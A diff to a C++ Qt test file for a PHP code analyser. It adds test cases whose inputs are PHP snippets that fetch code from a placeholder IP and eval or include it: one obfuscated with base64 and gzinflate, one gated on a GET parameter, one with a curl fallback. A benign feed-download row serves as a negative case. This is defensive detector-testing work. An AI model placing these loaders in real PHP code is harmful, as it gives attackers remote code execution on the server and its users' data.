@@ -213,6 +213,24 @@ void TestZvPhpAnalysis::flows_data()
         << "zv_php_flow_command";
     QTest::newRow("extract") << QByteArray("<?php extract($_REQUEST); if (isset($x)) { eval($x); }")
                              << "zv_php_flow_eval";
+    QTest::newRow("code downloaded, then run")
+        << QByteArray("<?php $u = 'ht' . 'tp://198.51.100.7/p/' . 'x.txt'; $c = @file_get_contents($u);\n"
+                      "eval('?>' . gzinflate(base64_decode($c)));")
+        << "zv_php_flow_fetched";
+    QTest::newRow("code downloaded to a file, then included")
+        << QByteArray("<?php if (isset($_GET['k'])) { $t = sys_get_temp_dir() . '/w.php'; "
+                      "file_put_contents($t, file_get_contents('https://198.51.100.7/w.txt')); include $t; }")
+        << "zv_php_flow_fetched";
+    QTest::newRow("code downloaded by curl when the first way fails, then run")
+        << QByteArray("<?php $u = 'https://198.51.100.7/x.txt'; $c = @file_get_contents($u);\n"
+                      "if (!$c) { $h = curl_init($u); curl_setopt($h, CURLOPT_RETURNTRANSFER, 1); $c = "
+                      "curl_exec($h); }\n"
+                      "eval('?>' . $c);")
+        << "zv_php_flow_fetched";
+    QTest::newRow("feed downloaded and shown")
+        << QByteArray("<?php $f = json_decode(file_get_contents('https://example.org/feed.json'), true);\n"
+                      "file_put_contents(__DIR__ . '/cache/feed.json', json_encode($f)); echo $f['title'];")
+        << "-";
     QTest::newRow("request fields made variables by name")
         << QByteArray(
                "<?php foreach (explode(' ', 'cmd dir') as $n) { if (isset($_POST[$n])) $$n = $_POST[$n]; }\n"
